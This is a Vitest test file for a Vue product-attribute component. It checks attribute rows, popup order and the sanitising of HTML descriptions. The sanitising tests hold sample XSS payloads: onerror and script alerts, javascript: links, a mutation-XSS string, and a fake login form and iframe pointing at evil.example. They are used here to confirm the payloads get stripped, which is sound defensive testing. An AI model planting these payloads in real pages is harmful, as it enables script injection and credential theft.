/*
 * Mounts the attribute block with fixture products and reads back its rows, its popup and the
 * rendered description. The rows pair a heading with a content, so most checks compare whole pairs
 * and notice a missing, extra or misplaced row. The description cases go through the component to
 * the final markup, which shows that the sanitising is really applied where the HTML is drawn.
 */
import { describe, expect, it } from 'vitest';
import { mount } from '@vue/test-utils';
import GoodAttr from './good-attr.vue';
import { detail, sku } from '../test-fixture';

/**
 * Gives each row as [heading, content] in page order. Calling text() on an element that was not
 * found throws, so a row without its dt or dd fails the test instead of giving an empty string.
 */
function rowContents(wrapper: ReturnType<typeof mount>): string[][] {
  return wrapper.findAll('.good-attr__row').map((row) => [row.find('dt').text(), row.find('dd').text()]);
}

describe('GoodAttr', () => {
  it('shows shelf life, the first attribute with its distinct values, and the description', () => {
    const wrapper = mount(GoodAttr, { props: { detail: detail() } });
    expect(wrapper.find('.good-attr__heading').text()).toBe('商品属性');
    expect(rowContents(wrapper)).toEqual([
      ['保质期', '12个月'],
      ['口味', '原味、零度'],
      ['商品描述', '可口可乐，热销单品。'],
    ]);
    // Finding a strong element shows that the description is drawn as markup and not as escaped
    // text.
    expect(wrapper.find('.good-attr__description strong').text()).toBe('可口可乐');
  });

  it('keeps first-seen order of the first attribute values', () => {
    // The third SKU repeats 零度, so four SKUs give three values. They follow the list and are not
    // sorted: 零度 (1), 原味 (2), 纤维 (4).
    const skus = [sku(1, '零度', '箱'), sku(2, '原味', '箱'), sku(3, '零度', '件'), sku(4, '纤维', '件')];
    const wrapper = mount(GoodAttr, { props: { detail: detail({ productSkuDTOList: skus }) } });
    expect(wrapper.find('.good-attr__first').text()).toBe('零度、原味、纤维');
  });

  it.each([null, ''])('without property (%j): empty 保质期 and no "查看更多"', (property) => {
    const wrapper = mount(GoodAttr, { props: { detail: detail({ property }) } });
    // The row itself stays with an empty content; only the link to the popup goes.
    expect(rowContents(wrapper)[0]).toEqual(['保质期', '']);
    expect(wrapper.find('.good-attr__more').exists()).toBe(false);
    expect(wrapper.text()).not.toContain('查看更多');
  });

  it('the popup lists every attribute in written order, an empty value as a bold heading, and "确定" closes it', async () => {
    // The key "2" is what makes the order worth testing: a parsed JavaScript object lists
    // integer-like keys first, so reading its keys would put "2" ahead of 保质期. The expected list
    // keeps it third, as in the text.
    const property = '{"保质期":"12个月","基本信息":"","2":"数字名","产地":"上海"}';
    const wrapper = mount(GoodAttr, { props: { detail: detail({ property }) } });
    await wrapper.find('.good-attr__more').trigger('click');
    expect(wrapper.find('.good-attr__popup-title').text()).toBe('商品属性');
    const items = wrapper.findAll('.good-attr__item');
    // Name and value are joined without a separator in the element's text, hence '2数字名'; 基本信息 has
    // an empty value and shows its name alone.
    expect(items.map((item) => item.text())).toEqual(['保质期12个月', '基本信息', '2数字名', '产地上海']);
    expect(items.map((item) => item.classes('good-attr__item--heading'))).toEqual([
      false,
      true,
      false,
      false,
    ]);
    await wrapper.find('.good-attr__confirm').trigger('click');
    expect(wrapper.find('.good-attr__popup').isVisible()).toBe(false);
  });

  it('sanitises the description: event handlers and scripts are removed', () => {
    const description = '<p>好喝<img src="x.png" onerror="alert(1)"></p><script>alert(2)</script>';
    const wrapper = mount(GoodAttr, { props: { detail: detail({ description }) } });
    const html = wrapper.find('.good-attr__description').html();
    expect(html).toContain('好喝');
    expect(html).toContain('<img src="x.png">');
    expect(html).not.toContain('onerror');
    expect(html).not.toContain('<script');
    expect(html).not.toContain('alert(2)');
  });

  // Each case pairs markup with the strings that must be gone from the result. 好喝 must remain in
  // all of them, so a component that simply drew nothing would not pass.
  it.each([
    ['a style sheet', '<p>好喝</p><style>*{display:none}</style>', ['<style', 'display:none']],
    [
      'a form asking for a password',
      '<p>好喝</p><form action="https://evil.example/steal" method="post"><input type="password" name="p">' +
        '<button>登录</button><textarea></textarea><select><option>1</option></select></form>',
      ['<form', '<input', '<button', '<textarea', '<select', 'evil.example'],
    ],
    [
      'script links and frames',
      '<p>好喝</p><a href="javascript:alert(1)">点我</a><iframe src="https://evil.example"></iframe>',
      ['javascript:', '<iframe', 'evil.example'],
    ],
    [
      'markup that changes meaning when parsed again',
      '<p>好喝</p><math><mtext><table><mglyph><style><img src=x onerror=alert(2)>',
      ['onerror', 'alert(2)'],
    ],
  ])('keeps %s out of the description', (_case, description, forbidden) => {
    const wrapper = mount(GoodAttr, { props: { detail: detail({ description }) } });
    const html = wrapper.find('.good-attr__description').html();
    expect(html).toContain('好喝');
    for (const text of forbidden) expect(html).not.toContain(text);
  });

  it('keeps ordinary rich text with its inline styles and pictures', () => {
    const description =
      '<p style="color: red; text-align: center">好喝<img src="x.png"><br><em>冰镇</em></p>';
    const wrapper = mount(GoodAttr, { props: { detail: detail({ description }) } });
    // Compared with the input itself, so the style attribute, the relative picture and the tags
    // have to come through unchanged.
    expect(wrapper.find('.good-attr__description').html()).toContain(description);
  });

  it('without SKUs nothing is worked out: every content stays empty', () => {
    // Only the SKU list differs from the default product, whose shelf life and description are
    // otherwise shown; an empty list therefore blanks all three contents, not just the SKU values.
    const wrapper = mount(GoodAttr, { props: { detail: detail({ productSkuDTOList: [] }) } });
    expect(rowContents(wrapper).map(([, content]) => content)).toEqual(['', '', '']);
    expect(wrapper.find('.good-attr__more').exists()).toBe(false);
  });

  it('is worked out once: a later change of the product does not change the rows', async () => {
    const wrapper = mount(GoodAttr, { props: { detail: detail() } });
    // Recomputed rows would show 6个月 here. New data reaches this component only through a fresh
    // mount, so whoever shows it must create it anew after a reload.
    await wrapper.setProps({ detail: detail({ property: '{"保质期":"6个月"}' }) });
    expect(wrapper.find('.good-attr__shelf-life').text()).toBe('12个月');
  });
});
